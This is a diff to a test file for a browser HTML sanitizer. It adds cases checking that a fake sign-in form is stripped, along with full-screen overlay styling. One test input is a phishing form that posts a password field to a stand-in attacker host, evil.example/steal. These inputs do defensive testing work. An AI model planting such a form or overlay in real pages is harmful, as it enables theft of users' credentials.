@@ -60,6 +60,16 @@ describe('sanitizeHtml in a browser', () => {
       '<a href="https://example.org/x">链接</a>',
       '<a href="https://example.org/x" target="_blank" rel="noopener noreferrer">链接</a>',
     ],
+    // a fake sign-in drawn over the whole app, posting elsewhere
+    [
+      '<form action="https://evil.example/steal" method="post">请登录<input name="password"><button>登录</button><select><option>1</option></select><textarea>x</textarea></form><p>后文</p>',
+      '请登录<p>后文</p>',
+    ],
+    [
+      '<div style="position: fixed; inset: 0px; z-index: 99999; background: white; color: red">盖住</div>',
+      '<div style="inset: 0px; background: white; color: red;">盖住</div>',
+    ],
+    ['<span style="position:absolute">只有位置</span>', '<span>只有位置</span>'],
     ['', ''],
   ]
   it.each(cases)('%s', async (html, shown) => {
